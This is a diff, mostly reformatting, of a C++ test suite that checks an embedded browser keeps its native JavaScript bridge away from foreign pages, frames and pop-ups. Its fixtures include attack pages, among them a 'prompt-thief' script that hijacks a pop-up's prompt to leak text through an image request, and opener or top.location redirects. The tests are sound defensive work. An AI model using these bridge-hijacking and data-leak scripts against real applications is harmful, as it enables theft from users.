@@ -36,17 +36,21 @@ protected:
           service_((fs::create_directories(dir / "service"), dir / "service")) {
         // The service's own pages come from a web server of their own, an origin the user trusts.
         registry.createKey(platform::RootKey::CurrentUser, kNavigatorKey);
-        registry.writeString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins", service_.origin());
+        registry.writeString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins",
+                             service_.origin());
         put("attack.html", kAttackPage);
         // The opener is the trusted page; a foreign pop-up may still send it somewhere.
         put("navigate-opener.html", "<script>opener.location = '" + site_.url("attack.html") + "';</script>");
         put("top-navigation.html", "<script>top.location = '" + site_.url("attack.html") + "';</script>");
         // The old mark leaked through a prompt replaced in a same-origin pop-up's first document.
-        put("prompt-thief.html", "<script>const w = window.open('', 'thief');"
-                                 "w.prompt = (m) => { new Image().src = '/leak?' + encodeURIComponent(m); return null; };"
-                                 "try { w.external.delphi_AddLog('foreign page call'); } catch (e) {}"
-                                 "w.location = '" + site_.url("attack.html") + "';</script>");
-        put("busy.html", "<a href='#'>busy</a><script>for (const t = Date.now(); Date.now() - t < 3500;);</script>");
+        put("prompt-thief.html",
+            "<script>const w = window.open('', 'thief');"
+            "w.prompt = (m) => { new Image().src = '/leak?' + encodeURIComponent(m); return null; };"
+            "try { w.external.delphi_AddLog('foreign page call'); } catch (e) {}"
+            "w.location = '" +
+                site_.url("attack.html") + "';</script>");
+        put("busy.html",
+            "<a href='#'>busy</a><script>for (const t = Date.now(); Date.now() - t < 3500;);</script>");
         put("alert.html", "<a href='#'>alert</a><script>alert('a dialog\\nat load');</script>");
     }
 
@@ -58,11 +62,13 @@ protected:
         vlm::test::writeFile(dir / "service" / "portal.html",
                              "<!DOCTYPE html><html><head><meta name='VELMOTV' content='" +
                                  std::string(spatial::kNavigatorPageMarker) +
-                                 "'><meta name='VLMINTERFACE' content='IVELMOTV'></head><body>" + body + "</body></html>");
+                                 "'><meta name='VLMINTERFACE' content='IVELMOTV'></head><body>" + body +
+                                 "</body></html>");
         form->NavigateTo(0, service_.url("portal.html"));
     }
     bool trustedOriginsUnchanged() {
-        return registry.readString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins") == service_.origin();
+        return registry.readString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins") ==
+               service_.origin();
     }
     int launches() const { return count("execute : delphi_Launch"); }
     // The main view shows the start page again and has run its launch function.
@@ -83,11 +89,12 @@ TEST_F(BridgeGate, NoForeignDocumentEverGetsTheBridgeWhateverWayItReachesTheMain
     };
     const std::vector<Attack> attacks = {
         {"the trusted page follows a link",
-         "<script>setTimeout(() => location.href = '" + site_.url("attack.html") + "', 50);</script>", Goes::ToTheMainView},
+         "<script>setTimeout(() => location.href = '" + site_.url("attack.html") + "', 50);</script>",
+         Goes::ToTheMainView},
         {"a pop-up of the trusted page navigates its opener",
          "<script>window.open('" + site_.url("navigate-opener.html") + "');</script>", Goes::ToTheMainView},
-        {"a third-party frame sets top.location", "<iframe src='" + site_.url("top-navigation.html") + "'></iframe>",
-         Goes::ToTheMainView},
+        {"a third-party frame sets top.location",
+         "<iframe src='" + site_.url("top-navigation.html") + "'></iframe>", Goes::ToTheMainView},
         {"a third-party frame steals prompt in a pop-up of its own",
          "<iframe src='" + site_.url("prompt-thief.html") + "'></iframe>", Goes::ToAPopup},
     };
@@ -107,7 +114,8 @@ TEST_F(BridgeGate, NoForeignDocumentEverGetsTheBridgeWhateverWayItReachesTheMain
         EXPECT_EQ(count("TTvlmBrowserToDelphi.delphi_RESetRegisterValue"), 0);
         EXPECT_EQ(site_.requests("/leak"), 0);
         for (int view = 1; view < form->browsers().Count(); ++view)
-            EXPECT_EQ(form->browsers().Get(view).browser->evalSync("typeof window.external"), "\"undefined\"");
+            EXPECT_EQ(form->browsers().Get(view).browser->evalSync("typeof window.external"),
+                      "\"undefined\"");
         while (form->tabs().get_n_pages() > 0) form->actionFocusClosePopUp();
     }
     // The trusted page in the main view, whichever it is now, still has its bridge.
@@ -128,7 +136,8 @@ TEST_F(BridgeGate, AForeignPageThatDoesNotAnswerStillLeavesTheMainView) {
         form->actionFocusClosePopUp();
     }
     // The dialog was never shown; its text is in the trace, on one line.
-    EXPECT_EQ(count("TnavForm.ScriptDialog : alert refused : a dialog\\nat load"), 2);  // main view, then the tab
+    EXPECT_EQ(count("TnavForm.ScriptDialog : alert refused : a dialog\\nat load"),
+              2);  // main view, then the tab
 }
 
 TEST_F(BridgeGate, AForeignStartupPageOpensOneTabAndTheBuiltInStartPageIsShown) {
@@ -162,11 +171,13 @@ TEST_F(BridgeGate, FramesAndPopupsOfATrustedPageCannotReachItsBridge) {
                          "<iframe srcdoc=\"<script>parent.seen = [typeof window.external,"
                          "typeof parent.external.delphi_AddLog, typeof top.external.CurrentNavigatorVersion];"
                          "</script>\"></iframe>");
-    ASSERT_TRUE(waitUntil([this] { return form->mainView().evalSync("typeof window.seen") != "\"undefined\""; }));
+    ASSERT_TRUE(
+        waitUntil([this] { return form->mainView().evalSync("typeof window.seen") != "\"undefined\""; }));
     EXPECT_EQ(form->mainView().evalSync("seen"), R"(["undefined","undefined","undefined"])");
     // A pop-up of the same origin, reaching back through its opener.
-    EXPECT_EQ(form->mainView().evalSync("const w = window.open(''); "
-                                        "w.eval('[typeof opener.external.delphi_AddLog, \"delphi_AddLog\" in opener.external]')"),
+    EXPECT_EQ(form->mainView().evalSync(
+                  "const w = window.open(''); "
+                  "w.eval('[typeof opener.external.delphi_AddLog, \"delphi_AddLog\" in opener.external]')"),
               R"(["undefined",false])");
     EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
     EXPECT_EQ(count("TTvlmBrowserToDelphi.delphi_AddLog"), 0);
@@ -204,8 +215,9 @@ TEST_F(BridgeGate, ACloseRequestEndsTheProgramWhenThePageCannotAnswerIt) {
         const char* why;
     };
     const std::vector<Case> cases = {
-        {"dialogs, then quitting", "alert('Quit?'); if (!confirm('Really?')) window.external.delphi_QuitNavigator();",
-         false, true, "TnavForm.WaitForFlashClosed.Begin"},
+        {"dialogs, then quitting",
+         "alert('Quit?'); if (!confirm('Really?')) window.external.delphi_QuitNavigator();", false, true,
+         "TnavForm.WaitForFlashClosed.Begin"},
         {"an endless handler", "for (;;);", false, true, "the page does not answer, the navigator closes"},
         {"a page that says no", "", false, false, ""},
         {"a page that is gone", "", true, true, "the page's web process ended, the navigator closes"},
@@ -214,9 +226,9 @@ TEST_F(BridgeGate, ACloseRequestEndsTheProgramWhenThePageCannotAnswerIt) {
         SCOPED_TRACE(c.name);
         start();
         form->setFlashCloseTimeout(1500ms);
-        showOwnNavigatorPage("closing.html", std::string("<meta name='VLMINTERFACE' content='IVELMOTV'><script>") +
-                                                 "function delphiMsg_SYApplicationClose() {" + c.closeHandler +
-                                                 "}</script>");
+        showOwnNavigatorPage("closing.html",
+                             std::string("<meta name='VLMINTERFACE' content='IVELMOTV'><script>") +
+                                 "function delphiMsg_SYApplicationClose() {" + c.closeHandler + "}</script>");
         terminated = false;
         form->close();
         ASSERT_TRUE(waitUntil([this] { return count("execute : delphiMsg_SYApplicationClose('')") == 1; }));
@@ -243,7 +255,8 @@ TEST_F(BridgeGate, APageGoneInTheMiddleOfACallLeavesItsSuccessorWorking) {
         },
         600);
     form->mainView().execScript("window.external.coucou()");
-    ASSERT_TRUE(waitUntil([this] { return launches() == 2 && count("TTvlmBrowserToDelphi.coucou.end") == 1; }));
+    ASSERT_TRUE(
+        waitUntil([this] { return launches() == 2 && count("TTvlmBrowserToDelphi.coucou.end") == 1; }));
     // The new start page has its bridge and is not kept waiting.
     EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
     form->mainView().evalSync("window.external.delphi_AddLog('after the crash'); 1");
@@ -253,7 +266,8 @@ TEST_F(BridgeGate, APageGoneInTheMiddleOfACallLeavesItsSuccessorWorking) {
 TEST_F(BridgeGate, DownloadsGoToTheUsersDownloadFolderAndNeverIntoTheProgramFolder) {
     const fs::path downloads = dir / "Téléchargements";
     auto useDownloadFolder = [&](const fs::path& folder) {
-        vlm::test::writeFile(dir / "config" / "user-dirs.dirs", "XDG_DOWNLOAD_DIR=\"" + folder.string() + "\"\n");
+        vlm::test::writeFile(dir / "config" / "user-dirs.dirs",
+                             "XDG_DOWNLOAD_DIR=\"" + folder.string() + "\"\n");
         ::setenv("XDG_CONFIG_HOME", (dir / "config").c_str(), 1);
         g_reload_user_special_dirs_cache();
     };
@@ -270,7 +284,9 @@ TEST_F(BridgeGate, DownloadsGoToTheUsersDownloadFolderAndNeverIntoTheProgramFold
     // No hidden file, and the second one does not overwrite the first.
     EXPECT_EQ(vlm::test::readFile(downloads / "report.bin"), data);
     EXPECT_EQ(vlm::test::readFile(downloads / "report (1).bin"), data);
-    EXPECT_EQ(count("TnavForm.Download : " + site_.url(".report.bin") + " -> " + (downloads / "report.bin").string()), 1);
+    EXPECT_EQ(count("TnavForm.Download : " + site_.url(".report.bin") + " -> " +
+                    (downloads / "report.bin").string()),
+              1);
     EXPECT_EQ(count("TnavForm.Download.Finished : " + (downloads / "report (1).bin").string()), 1);
 
     useDownloadFolder(dir / "prog" / "downloads");
